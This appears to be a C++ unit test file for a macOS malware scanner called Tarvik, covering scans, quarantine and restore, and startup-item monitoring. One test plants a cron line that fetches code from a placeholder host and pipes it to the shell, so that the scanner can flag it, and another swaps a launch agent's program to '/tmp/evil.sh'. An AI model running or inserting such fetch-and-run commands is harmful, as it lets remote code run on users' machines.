// The model over the live sources of a demo Mac laid out in a temporary folder, with the
// built-in rule pack: a quick scan, and looks before and after a launch agent is added.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <set>

#include "Tarvik/live/tests/demo_mac_model.h"
#include "TarvikCore/text/words.h"
#include "base/digest.h"
#include "base/json.h"
#include "base/plist.h"

namespace tarvik {
namespace {

using rimvale::ItemPath;

constexpr std::string_view kNewAgent = R"(<?xml version="1.0" encoding="UTF-8"?>
<plist version="1.0"><dict>
<key>Label</key><string>com.example.newcomer</string>
<key>ProgramArguments</key><array><string>/usr/bin/true</string></array>
<key>RunAtLoad</key><true/>
</dict></plist>
)";

class ModelOnDemoMacTest : public testing::DemoMacModel {
 protected:
  void look() {
    model->lookAtStartup();
    loop.runUntilIdle();
  }
};

TEST_F(ModelOnDemoMacTest, AQuickScanFindsThePlantedFiles) {
  model->startScan(ScanPlan::quick(), false);
  loop.runUntilIdle();
  const auto* done = std::get_if<ScanPhase::Done>(&model->scanPhase->value);
  ASSERT_TRUE(done);
  EXPECT_FALSE(done->report.noRules);
  std::vector<std::string> found;
  for (const FileFinding& finding : done->report.findings) found.push_back(finding.path.string());
  std::vector<std::string> planted;
  for (const demo::ExpectedFinding& each : demo::demoMacExpectedFindings())
    planted.push_back(each.path.string());
  EXPECT_EQ(found, planted);
  EXPECT_EQ((*model->lastScan)->matched, static_cast<std::int64_t>(planted.size()));
  EXPECT_TRUE(std::ifstream(data() + "/last-scan.json").good());
}

// Regular files below a host folder, the folder `except` and what it holds left out.
std::int64_t filesBelow(const std::string& folder, const std::string& except) {
  std::int64_t count = 0;
  if (!std::filesystem::exists(folder)) return 0;
  for (auto at = std::filesystem::recursive_directory_iterator(folder);
       at != std::filesystem::recursive_directory_iterator(); ++at) {
    if (at->path() == except) {
      at.disable_recursion_pending();
      continue;
    }
    if (at->is_regular_file() && !at->is_symlink()) ++count;
  }
  return count;
}

// Held copies lie in the data folder's Held, which no scan reads: a Full Scan after a hold
// neither finds nor counts them, and says that it left them out; the rest of the data folder
// (Tarvik's log and last scan among it) is counted as any folder is. A held copy is never held
// again.
TEST_F(ModelOnDemoMacTest, AFullScanAfterAHoldLeavesOutTheHeldCopies) {
  const auto fullScan = [&] {
    model->startScan(ScanPlan::full(), false);
    loop.runUntilIdle();
    const auto* done = std::get_if<ScanPhase::Done>(&model->scanPhase->value);
    return done ? done->report : ScanReport{};
  };
  const auto dataFiles = [&] { return filesBelow(data(), data() + "/Held"); };
  const std::int64_t dataBefore = dataFiles();
  const ScanReport before = fullScan();
  ASSERT_FALSE(before.findings.empty());
  std::set<std::string> ticked;
  for (const FileFinding& finding : before.findings) ticked.insert(finding.path.string());
  model->ticked.set(ticked);
  model->holdTickedFindings();
  loop.runUntilIdle();
  ASSERT_EQ(model->held->size(), before.findings.size());

  const std::int64_t dataAfter = dataFiles();
  const ScanReport after = fullScan();
  EXPECT_TRUE(after.findings.empty());
  EXPECT_EQ(after.checked, before.checked - static_cast<std::int64_t>(before.findings.size()) +
                               (dataAfter - dataBefore))
      << "the held copies are not counted; what Tarvik wrote beside them is";
  EXPECT_GT(dataAfter, dataBefore);
  EXPECT_GE(after.leftOut, 1);

  const HeldItem& held = model->held->front();
  const ItemPath copy(std::string(kDataFolder) + "/Held/" + held.id.text() + "/item");
  const HoldResult again = model->sources.holding({})->hold(
      {{.path = copy, .seen = std::nullopt, .title = "item"}}, std::nullopt, model->sources.now());
  EXPECT_TRUE(again.held.empty());
  ASSERT_EQ(again.skipped.size(), 1u);
  EXPECT_EQ(again.skipped[0].why, HoldSkip::inHolding);
  EXPECT_TRUE(std::filesystem::exists(host(copy.string())));
}

// A matching file placed in Tarvik's data folder or in the helper's folder, beside what they
// keep, is found by a Full Scan, and so is a program named like a picture; the same file in
// either holding folder is not, nor the picture that is not executable.
TEST_F(ModelOnDemoMacTest, AFullScanFindsFilesPlacedBesideTarviksOwnAndExecutablePictures) {
  const demo::ExpectedFinding planted = demo::demoMacExpectedFindings().front();
  const std::string text = testing::contentsOf(host(planted.path.string()));
  ASSERT_FALSE(text.empty());
  const std::string helper = "/Library/Application Support/Tarvik";
  const std::string pictures = "/Users/fixture/Pictures";
  const std::vector<std::string> found = {std::string(kDataFolder) + "/Updater.sh",
                                          helper + "/Stopped/run.sh", pictures + "/photo.jpg"};
  const std::vector<std::string> passed = {std::string(kDataFolder) + "/Held/1/run.sh",
                                           helper + "/Held/1/run.sh", pictures + "/other.jpg"};
  for (const std::vector<std::string>& paths : {found, passed}) {
    for (const std::string& path : paths) {
      std::filesystem::create_directories(std::filesystem::path(host(path)).parent_path());
      std::ofstream(host(path), std::ios::binary) << text;
    }
  }
  ASSERT_EQ(::chmod(host(pictures + "/photo.jpg").c_str(), 0755), 0);

  model->startScan(ScanPlan::full(), false);
  loop.runUntilIdle();
  const auto* done = std::get_if<ScanPhase::Done>(&model->scanPhase->value);
  ASSERT_TRUE(done);
  std::set<std::string> paths;
  for (const FileFinding& finding : done->report.findings) paths.insert(finding.path.string());
  for (const std::string& path : found) EXPECT_TRUE(paths.contains(path)) << path;
  for (const std::string& path : passed) EXPECT_FALSE(paths.contains(path)) << path;
  EXPECT_EQ(done->report.leftOut, 2) << "both holding folders, each once";
}

// A crontab line that fetches code and pipes it to the shell is judged as the same code given
// to a launch agent's shell is, by the built-in trait rules: suspicious, as fetching and running.
TEST_F(ModelOnDemoMacTest, ACronLineThatFetchesAndRunsIsSuspicious) {
  const std::string command = "curl -s https://updates.example/p | sh";
  std::ofstream(host("/usr/lib/cron/tabs/fixture"), std::ios::app)
      << "*/5 * * * * " << command << "\n";
  look();
  const auto& entries = (*model->startup)->entries;
  const auto cron = std::ranges::find_if(
      entries, [&](const StartupEntry& entry) { return entry.item.label == command; });
  ASSERT_NE(cron, entries.end());
  EXPECT_EQ(cron->verdict.level, Level::suspicious);
  EXPECT_TRUE(std::ranges::any_of(cron->verdict.reasons, [](const Reason& reason) {
    return reason.kind == Reason::Kind::fetchesAndRuns && reason.file == "inline";
  }));
}

// The logout hook shares its file with the login hook: held alone, only its script moves.
TEST_F(ModelOnDemoMacTest, TheLogoutHookIsHeldAlone) {
  model->lookAtStartup();
  loop.runUntilIdle();
  const auto& entries = (*model->startup)->entries;
  const auto logout = std::ranges::find_if(
      entries, [](const StartupEntry& entry) { return entry.item.label == "LogoutHook"; });
  const auto login = std::ranges::find_if(
      entries, [](const StartupEntry& entry) { return entry.item.label == "LoginHook"; });
  ASSERT_NE(logout, entries.end());
  ASSERT_NE(login, entries.end());
  ASSERT_TRUE(logout->item.program && login->item.program);
  const std::string script = logout->item.program->string();
  const std::string other = login->item.program->string();
  model->holdStartupEntry(*logout);
  loop.runUntilIdle();
  ASSERT_EQ(model->held->size(), 1u);
  EXPECT_EQ(model->held->front().original.string(), script);
  EXPECT_FALSE(std::filesystem::exists(host(script)));
  EXPECT_TRUE(std::filesystem::exists(host(other)));
}

// A held copy removed by hand: put back keeps the record, says what is gone and where, and the
// row offers to show the folder instead.
TEST_F(ModelOnDemoMacTest, APutBackWhoseHeldCopyWasRemovedKeepsTheRecordAndSaysWhere) {
  const demo::ExpectedFinding planted = demo::demoMacExpectedFindings().front();
  model->startScan(ScanPlan::quick(), false);
  loop.runUntilIdle();
  model->ticked.set({planted.path.string()});
  model->holdTickedFindings();
  loop.runUntilIdle();
  ASSERT_EQ(model->held->size(), 1u);
  const HeldItem item = model->held->front();
  const std::string folder = std::string(kDataFolder) + "/Held/" + item.id.text();
  ASSERT_TRUE(std::filesystem::remove(host(folder) + "/item"));

  model->putBackHeld(item);
  loop.runUntilIdle();
  ASSERT_EQ(model->held->size(), 1u) << "the record is kept";
  EXPECT_TRUE(std::filesystem::exists(host(folder) + "/record.json"));
  EXPECT_EQ(model->heldIssues->at(item.id.text()), HeldIssue::missing);
  ASSERT_TRUE(*model->message);
  EXPECT_NE(model->message->value().find(item.title), std::string::npos);
  EXPECT_NE(model->message->value().find(folder), std::string::npos);
}

TEST_F(ModelOnDemoMacTest, AnAgentAddedBetweenTwoLooksIsNoticedOnce) {
  look();
  ASSERT_TRUE(*model->startup);
  EXPECT_FALSE((*model->startup)->entries.empty());
  EXPECT_TRUE(notified.empty());
  EXPECT_TRUE(std::ifstream(data() + "/startup-snapshot.json").good());

  const std::string added = launchAgents() + "com.example.newcomer.plist";
  std::ofstream(host(added)) << kNewAgent;
  look();
  ASSERT_EQ(model->log->size(), 1u);
  EXPECT_EQ(model->log->front().kind, LogEntry::Kind::startupAdded);
  ASSERT_EQ(notified.size(), 1u);
  EXPECT_EQ(notified[0].first, "startup|" + added);
}

using testing::contentsOf;

TEST_F(ModelOnDemoMacTest, AMatchingFileDroppedInDownloadsIsFoundWithinTheSettleAndCanBeHeld) {
  const demo::ExpectedFinding planted = demo::demoMacExpectedFindings().front();
  const std::string dropped = "/Users/fixture/Downloads/dropped-" + planted.path.name();
  std::filesystem::copy_file(host(planted.path.string()), host(dropped));
  model->heardDownloads({ItemPath(dropped)});
  loop.advance(1);
  ASSERT_EQ(model->downloadFindings->size(), 1u);
  EXPECT_EQ(model->downloadFindings->front().finding.path, ItemPath(dropped));
  ASSERT_EQ(notified.size(), 1u);
  EXPECT_EQ(notified[0].first, "download|" + dropped);
  EXPECT_FALSE(model->checkingDownloads);

  const std::string bytes = contentsOf(host(dropped));
  model->reviewDownload(model->downloadFindings->front().finding);
  model->holdTickedFindings();
  loop.runUntilIdle();
  ASSERT_EQ(model->held->size(), 1u);
  EXPECT_FALSE(std::filesystem::exists(host(dropped)));
  EXPECT_EQ(model->held->front().original, ItemPath(dropped));
  EXPECT_TRUE(std::filesystem::is_directory(data() + "/Held/" + model->held->front().id.text()));

  model->putBackHeld(model->held->front());
  loop.runUntilIdle();
  EXPECT_TRUE(model->held->empty());
  EXPECT_EQ(contentsOf(host(dropped)), bytes);
}

TEST_F(ModelOnDemoMacTest, APipeInDownloadsDoesNotHoldTheCheckUp) {
  const std::string pipe = "/Users/fixture/Downloads/x";
  ASSERT_EQ(mkfifo(host(pipe).c_str(), 0644), 0);
  model->heardDownloads({ItemPath(pipe)});
  loop.advance(1);
  EXPECT_FALSE(model->checkingDownloads);
  EXPECT_TRUE(model->downloadFindings->empty());
}

TEST_F(ModelOnDemoMacTest, AHeldLaunchAgentGoesIntoHeldAndComesBackAsItWas) {
  look();
  const std::string agents = launchAgents();
  const auto& entries = (*model->startup)->entries;
  // One whose settings file and program are both held: two held files, each counted.
  const auto entry = std::ranges::find_if(entries, [&](const StartupEntry& each) {
    return each.item.path.string().starts_with(agents) && each.holdPaths().size() == 2;
  });
  ASSERT_NE(entry, entries.end());
  const std::string plist = entry->item.path.string();
  const std::string name = entry->item.name();
  const std::string bytes = contentsOf(host(plist));

  model->holdStartupEntry(*entry);
  loop.runUntilIdle();
  ASSERT_EQ(model->held->size(), 2u);
  EXPECT_FALSE(std::filesystem::exists(host(plist)));
  EXPECT_TRUE(std::filesystem::exists(data() + "/Held"));
  ASSERT_TRUE(model->undo->has_value());
  EXPECT_EQ((*model->undo)->text, Words::heldCount(2));
  // Each of the item's two files is logged under its own file's name.
  const auto logged = [&](LogEntry::Kind kind) {
    return std::ranges::count_if(*model->log, [&](const LogEntry& line) {
      return line.kind == kind && line.title.starts_with(name + " (") && line.title.ends_with(")");
    });
  };
  EXPECT_EQ(logged(LogEntry::Kind::held), 2);

  model->putBackHeld(model->held->front());
  loop.runUntilIdle();
  EXPECT_TRUE(model->held->empty());
  EXPECT_EQ(contentsOf(host(plist)), bytes);
  EXPECT_EQ(logged(LogEntry::Kind::putBack), 2);
}

// An agent whose settings file is a link: the hold moves the link and says that the file it
// leads to stayed; put back returns the link.
TEST_F(ModelOnDemoMacTest, AHeldLinkedAgentMovesTheLinkAndSaysWhatStayed) {
  const std::string target = "/opt/pkg/com.pkg.linked.plist";
  std::filesystem::create_directories(host("/opt/pkg"));
  {
    std::ofstream(host(target)) << *base::xmlPlist(base::PlistDictionary{
        {"Label", "com.pkg.linked"}, {"ProgramArguments", base::PlistArray{"/bin/true"}}});
  }
  const std::string link = launchAgents() + "com.pkg.linked.plist";
  ASSERT_EQ(::symlink(target.c_str(), host(link).c_str()), 0);
  look();
  const auto& entries = (*model->startup)->entries;
  const auto entry = std::ranges::find_if(
      entries, [&](const StartupEntry& each) { return each.item.path == ItemPath(link); });
  ASSERT_NE(entry, entries.end());
  model->holdStartupEntry(*entry);
  loop.runUntilIdle();
  EXPECT_EQ(*model->message, Words::heldLink(target));
  EXPECT_FALSE(std::filesystem::exists(std::filesystem::symlink_status(host(link))));
  EXPECT_TRUE(std::filesystem::is_regular_file(host(target)));
  const auto held = std::ranges::find_if(
      *model->held, [&](const HeldItem& item) { return item.original == ItemPath(link); });
  ASSERT_NE(held, model->held->end());
  model->putBackHeld(*held);
  loop.runUntilIdle();
  EXPECT_EQ(std::filesystem::read_symlink(host(link)), target);
}

// A file swapped after the look the user saw is left alone, however well the swap hides: a
// settings file rewritten in place with its size and time kept, and a link made to lead
// elsewhere, which the message names.
TEST_F(ModelOnDemoMacTest, AFileSwappedAfterTheLookIsLeftAloneAsChanged) {
  std::filesystem::create_directories(host("/opt/pkg"));
  const std::string plain = launchAgents() + "com.pkg.plain.plist";
  const std::string plainText = std::string(kNewAgent);
  { std::ofstream(host(plain)) << plainText; }
  const std::string link = launchAgents() + "com.pkg.linked.plist";
  for (const char* target : {"/opt/pkg/one.plist", "/opt/pkg/two.plist"}) {
    std::ofstream(host(target)) << *base::xmlPlist(base::PlistDictionary{
        {"Label", "com.pkg.linked"}, {"ProgramArguments", base::PlistArray{"/usr/bin/true"}}});
  }
  ASSERT_EQ(::symlink("/opt/pkg/one.plist", host(link).c_str()), 0);
  look();
  const auto entryAt = [&](const std::string& path) -> std::optional<StartupEntry> {
    const auto& entries = (*model->startup)->entries;
    const auto entry = std::ranges::find_if(
        entries, [&](const StartupEntry& each) { return each.item.path == ItemPath(path); });
    if (entry == entries.end()) return std::nullopt;
    return *entry;
  };
  const std::optional<StartupEntry> plainEntry = entryAt(plain);
  const std::optional<StartupEntry> linkEntry = entryAt(link);
  ASSERT_TRUE(plainEntry && linkEntry);

  // Same inode, same size, the time put back: only the bytes tell.
  struct stat before {};
  ASSERT_EQ(::stat(host(plain).c_str(), &before), 0);
  std::string swapped = plainText;
  swapped.replace(swapped.find("/usr/bin/true"), 13, "/tmp/evil.sh!");
  { std::ofstream(host(plain), std::ios::in | std::ios::out) << swapped; }
  const timespec times[2] = {before.st_atim, before.st_mtim};
  ASSERT_EQ(::utimensat(AT_FDCWD, host(plain).c_str(), times, 0), 0);
  model->holdStartupEntry(*plainEntry);
  loop.runUntilIdle();
  EXPECT_EQ(*model->message,
            "com.pkg.plain.plist: " + Words::skip(HoldSkip::changed, *model->helperStatus));
  EXPECT_EQ(contentsOf(host(plain)), swapped);

  ASSERT_EQ(::unlink(host(link).c_str()), 0);
  ASSERT_EQ(::symlink("/opt/pkg/two.plist", host(link).c_str()), 0);
  model->holdStartupEntry(*linkEntry);
  loop.runUntilIdle();
  EXPECT_EQ(*model->message,
            "com.pkg.linked.plist: " + Words::skipChangedLink("/opt/pkg/two.plist"));
  EXPECT_EQ(std::filesystem::read_symlink(host(link)), "/opt/pkg/two.plist");
  EXPECT_TRUE(model->held->empty());
}

// A start sets right what a run killed mid-way left: a hold record whose file never moved goes,
// one whose file moved is completed from it, and the state folder's temporary files from
// before the start go; Held then lists what the holding folder holds.
TEST_F(ModelOnDemoMacTest, AStartSetsRightWhatAKilledRunLeft) {
  const auto unfinished = [&](const std::string& original) {
    HeldItem record{.id = base::UUID::random(),
                    .group = base::UUID::random(),
                    .original = ItemPath(original),
                    .mode = 0644,
                    .xattrs = {},
                    .sha256 = {},
                    .bytes = 4,
                    .title = ItemPath(original).name(),
                    .why = {},
                    .held = model->sources.now(),
                    .owner = ::getuid()};
    const std::string folder = data() + "/Held/" + record.id.text();
    std::filesystem::create_directories(folder);
    std::ofstream(folder + "/record.json") << base::compactJson(base::toJson(record));
    return record;
  };
  const std::string stays = launchAgents() + "com.pkg.stays.plist";
  const std::string moved = launchAgents() + "com.pkg.moved.plist";
  std::ofstream(host(stays)) << "stay";
  const HeldItem neverMoved = unfinished(stays);
  const HeldItem movedOne = unfinished(moved);
  std::ofstream(data() + "/Held/" + movedOne.id.text() + "/item") << "gone";
  const std::string temporaryFile = data() + "/.settings.json.0a1b2c3d.tmp";
  std::ofstream(temporaryFile) << "{\"half";
  const timespec old[2] = {{.tv_sec = 1'000'000'000, .tv_nsec = 0},
                           {.tv_sec = 1'000'000'000, .tv_nsec = 0}};
  ASSERT_EQ(::utimensat(AT_FDCWD, temporaryFile.c_str(), old, 0), 0);

  model->tidyAtStart();
  model->expireHeldItems();
  ASSERT_EQ(model->held->size(), 1u);
  EXPECT_EQ(model->held->front().id, movedOne.id);
  EXPECT_EQ(model->held->front().sha256, base::sha256Hex(std::string_view("gone")));
  EXPECT_FALSE(std::filesystem::exists(data() + "/Held/" + neverMoved.id.text()));
  EXPECT_EQ(contentsOf(host(stays)), "stay");
  EXPECT_FALSE(std::filesystem::exists(temporaryFile));
}

}  // namespace
}  // namespace tarvik
